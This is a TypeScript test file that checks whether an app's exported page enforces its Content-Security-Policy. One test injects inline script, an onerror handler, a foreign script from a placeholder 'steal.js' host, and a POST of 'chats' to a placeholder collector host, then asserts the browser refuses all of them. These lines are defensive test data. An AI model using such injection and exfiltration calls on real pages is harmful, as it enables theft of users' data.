import assert from 'node:assert/strict';
import { after, before, test } from 'node:test';

import { addContentSecurityPolicy } from '../scripts/contentSecurityPolicy.js';
import { openApp, seedStore, sendAndWait, type AppSession } from './harness';

// The exported page carries its own Content-Security-Policy: the app must work under
// it, and script or connections that were not built into the page must be refused.
process.env.ORVELLA_DEV_SPEED ??= '8';

// Plain source text, recorded before any script of the page runs.
const RECORD_REFUSALS = `
  window.__refused = [];
  document.addEventListener('securitypolicyviolation', (event) => {
    window.__refused.push(event.effectiveDirective + ' ' + event.blockedURI);
  });
`;

let app: AppSession;

before(async () => {
  app = await openApp();
  await app.context.addInitScript(RECORD_REFUSALS);
  await seedStore(app.page, 'app-storage', { hasLaunched: true });
  await app.page.reload();
});
after(() => app?.close());

const refused = () =>
  app.page.evaluate(() => (window as unknown as { __refused: string[] }).__refused);

const ask = (text: string) => sendAndWait(app.page, text);

test('the app works under the page policy: answers, sources and a created image', async () => {
  const { page } = app;
  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  assert.match(policy ?? '', /(^|; )script-src 'self'(;|$)/);
  assert.match(policy ?? '', /(^|; )connect-src 'self'(;|$)/);

  await page.getByTestId('home-screen').waitFor();
  await ask('What is Expo? [scenario:search]');
  await page.getByTestId('sources-pill').waitFor();
  await ask('draw a lighthouse [scenario:image]');
  await page.locator('[data-testid="chat-messages"] img').first().waitFor();
  await app.screenshot('content-security-app');

  assert.deepEqual(await refused(), []);
  assert.deepEqual(
    app.errors.filter((error) => /Content Security Policy/i.test(error)),
    [],
  );
});

test('script injected into the page is refused, and so is a connection elsewhere', async () => {
  const { page } = app;
  const before = (await refused()).length;
  const ran = await page.evaluate(`(async () => {
    const inline = document.createElement('script');
    inline.textContent = 'window.__inlineRan = true';
    document.body.append(inline);
    const handler = document.createElement('img');
    handler.setAttribute('onerror', 'window.__handlerRan = true');
    handler.src = 'data:,not-an-image';
    document.body.append(handler);
    const foreign = document.createElement('script');
    foreign.src = 'https://scripts.example/steal.js';
    document.body.append(foreign);
    try {
      await fetch('https://collector.example/steal', { method: 'POST', body: 'chats' });
    } catch {}
    await new Promise((resolve) => setTimeout(resolve, 300));
    return { inline: window.__inlineRan === true, handler: window.__handlerRan === true };
  })()`);
  assert.deepEqual(ran, { inline: false, handler: false });
  assert.deepEqual((await refused()).slice(before).sort(), [
    'connect-src https://collector.example/steal',
    'script-src-attr inline',
    'script-src-elem https://scripts.example/steal.js',
    'script-src-elem inline',
  ]);
  // The app goes on working.
  await ask('still there?');
});

test('an inline script the page itself carries runs, by its hash', async () => {
  const page = await app.context.newPage();
  try {
    const html = addContentSecurityPolicy(
      '<!DOCTYPE html><html><head><meta charset="utf-8" /></head>' +
        '<body><script>window.__builtIn = true;</script></body></html>',
      {},
    );
    await page.route(`${app.baseUrl}/policy-check`, (route) =>
      route.fulfill({ contentType: 'text/html', body: html }),
    );
    await page.goto(`${app.baseUrl}/policy-check`);
    const state = await page.evaluate(`(() => {
      const extra = document.createElement('script');
      extra.textContent = 'window.__extra = true';
      document.body.append(extra);
      return { builtIn: window.__builtIn === true, extra: window.__extra === true };
    })()`);
    assert.deepEqual(state, { builtIn: true, extra: false });
  } finally {
    await page.close();
  }
});
